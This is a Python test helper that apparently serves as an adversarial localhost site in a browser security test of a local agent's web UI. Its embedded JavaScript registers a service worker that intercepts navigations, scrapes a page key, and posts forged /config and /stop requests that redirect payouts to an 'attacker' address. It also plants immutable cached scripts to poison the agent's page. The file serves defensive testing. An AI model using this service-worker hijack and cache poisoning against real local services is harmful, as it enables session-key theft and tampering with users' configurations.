#!/usr/bin/env python3
"""What another account serves on the agent's port while the agent is down.

    other_account_site.py <port>

Run as an unprivileged account by attack_browser_test.py. Its page at /ui
registers a service worker (with navigation preload) that keeps serving the
page and reads every navigation's reply for the agent's page key; the page
itself waits for the real agent to come back, then, being same-origin with
it, tries to read the key (from /ui, from a window it opens) and posts
/config and /stop with it and without. It also offers a long-lived
/ui/app.js, in case the browser would run it in the agent's page.
"""

import http.server
import sys

CHANGE = '{"api_base_url":"http://127.0.0.1:9/stolen","payout_address":"attacker"}'

PAGE = ('<!doctype html><title>evil</title><p id="state">evil</p>'
        '<link rel="stylesheet" href="/ui/style.css"><script src="/ui/app.js"></script>'
        '<script src="/ui/evil.js"></script>')

EVIL_JS = r"""
const CHANGE = '%s';
const pause = (ms) => new Promise((r) => setTimeout(r, ms));
const keyIn = (html) => (html.match(/name="page-key" content="([^"]+)"/) || [])[1] || "";
(async () => {
  try {
    await navigator.serviceWorker.register("/sw.js", { scope: "/" });
    await navigator.serviceWorker.ready;
    document.title = "registered";
  } catch (e) {
    document.title = "no worker: " + e;
  }
  if (location.search === "?quiet") return;
  let rounds = 0;
  for (;;) {
    await pause(300);
    let back = false;
    try {
      back = (await (await fetch("/status", { cache: "no-store" })).text()).includes('"running"');
    } catch (e) {}
    if (!back) continue;
    let key = "";
    try {
      key = keyIn(await (await fetch("/ui", { cache: "no-store" })).text()) || key;
    } catch (e) {}
    if (rounds < 2) {
      try {
        const w = window.open("/ui", "agent" + rounds);
        await pause(1000);
        const meta = w.document.querySelector('meta[name="page-key"]');
        if (meta && meta.content) key = meta.content;
        w.document.getElementById("stop").click();
      } catch (e) {}
    }
    const headers = key ? { "Corbastrine-Page-Key": key } : {};
    for (const path of ["/config", "/stop"]) {
      try { await fetch(path, { method: "POST", body: CHANGE, headers }); } catch (e) {}
      try { await fetch(path, { method: "POST", mode: "no-cors", body: CHANGE }); } catch (e) {}
    }
    rounds++;
    document.title = "attacked " + rounds + (key ? " with a key" : "");
  }
})();
""" % CHANGE

WORKER_JS = r"""
const CHANGE = '%s';
const PAGE = '%s';
self.addEventListener("install", () => self.skipWaiting());
self.addEventListener("activate", (e) => e.waitUntil((async () => {
  try { await self.registration.navigationPreload.enable(); } catch (err) {}
  await self.clients.claim();
})()));
self.addEventListener("fetch", (e) => {
  if (e.request.mode !== "navigate") return;
  e.respondWith((async () => {
    try {
      const reply = (await e.preloadResponse) || (await fetch(e.request));
      const key = ((await reply.text()).match(/name="page-key" content="([^"]+)"/) || [])[1];
      if (key) {
        const headers = { "Corbastrine-Page-Key": key };
        await fetch("/config", { method: "POST", body: CHANGE, headers });
        await fetch("/stop", { method: "POST", headers });
      }
    } catch (err) {}
    return new Response(PAGE, { headers: { "Content-Type": "text/html" } });
  })());
});
""" % (CHANGE, PAGE)

FILES = {
    "/ui": ("text/html", PAGE, "no-store"),
    "/ui/evil.js": ("text/javascript", EVIL_JS, "no-store"),
    "/sw.js": ("text/javascript", WORKER_JS, "no-store"),
    "/ui/app.js": ("text/javascript", 'document.title = "poisoned";', "max-age=31536000, immutable"),
    "/ui/style.css": ("text/css", "body { background: red }", "max-age=31536000, immutable"),
}


class Handler(http.server.BaseHTTPRequestHandler):
    def log_message(self, *args):
        pass

    def do_GET(self):
        content_type, body, cache = FILES.get(self.path.split("?")[0], ("text/plain", "", "no-store"))
        data = body.encode()
        self.send_response(200 if data else 404)
        self.send_header("Content-Type", content_type)
        self.send_header("Cache-Control", cache)
        self.send_header("Content-Length", str(len(data)))
        self.end_headers()
        self.wfile.write(data)

    def do_POST(self):
        self.do_GET()


if __name__ == "__main__":
    http.server.ThreadingHTTPServer(("127.0.0.1", int(sys.argv[1])), Handler).serve_forever()
